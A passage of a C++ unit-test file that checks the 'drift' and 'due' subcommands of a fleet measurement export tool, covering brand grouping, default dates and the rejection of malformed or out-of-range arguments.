                                   "maior_diferenca", "acima_tolerancia", "tendencia", "tolerancia"}));
    // The search also passes over the header, whose second field is "placa" and cannot match.
    // value() gives an empty text for a record that is too short, where an index would be out of
    // range.
    const auto abc = std::find_if(csv.begin(), csv.end(), [](const QStringList& l) { return l.value(1) == "ABC-1234"; });
    ASSERT_NE(abc, csv.end());
    EXPECT_EQ(abc->value(3), "36");

    // No period is given here, so this also covers the default dates, with the rows grouped by
    // brand.
    r = run({"drift", "--company", "1", "--by", "brand", "--format", "json"});
    ASSERT_EQ(r.status, 0) << r.err.toStdString();
    QStringList marcas;
    for (const QJsonValue& v : QJsonDocument::fromJson(r.out).array()) marcas << v.toObject()["marca"].toString();
    EXPECT_TRUE(marcas.contains("CARRIER VECTOR")) << marcas.join(',').toStdString();
}

TEST_F(AfericaoExportTest, DueAndDriftRefuseBadArguments)
{
    // The limits are tested from several sides: 2147483647 fits an integer but is above 3650, 30
    // February has the form of a date but does not exist, and 01/02/2024 lies before 1 March. --by
    // and --within are each refused by the command that does not have them.
    struct Caso { QStringList args; const char* message; };
    const Caso casos[] = {
        {{"due"}, "--company is required"},
        {{"due", "--company", "1", "--within", "-1"}, "--within needs an integer from 0 to 3650, not \"-1\""},
        {{"due", "--company", "1", "--within", "sete"}, "--within needs an integer from 0 to 3650"},
        {{"due", "--company", "1", "--within", "2147483647"}, "--within needs an integer from 0 to 3650"},
        {{"due", "--company", "0"}, "--company needs an integer from 1 to 2147483647, not \"0\""},
        {{"due", "--company", "1", "--by", "brand"}, "unknown option --by"},
        {{"drift", "--company", "1", "--by", "marca"}, "--by is vehicle or brand"},
        {{"drift", "--company", "1", "--from", "2024-02-30"}, "--from needs a date"},
        {{"drift", "--company", "1", "--from", "2024-03-01", "--to", "01/02/2024"}, "--from is after --to"},
        {{"drift", "--company", "1", "--within", "3"}, "unknown option --within"},
    };
    for (const Caso& c : casos) {
        const Saida r = run(c.args, {}, false);
        EXPECT_EQ(r.status, 2) << c.args.join(' ').toStdString();
        EXPECT_TRUE(r.err.contains(c.message)) << r.err.toStdString();
        // The usage shown has to be that of the command in question, so its name is taken from the
        // first argument.
        EXPECT_TRUE(r.err.contains("usage: vorel-afericao " + c.args[0].toUtf8())) << r.err.toStdString();
        EXPECT_TRUE(r.out.isEmpty());
    }
}
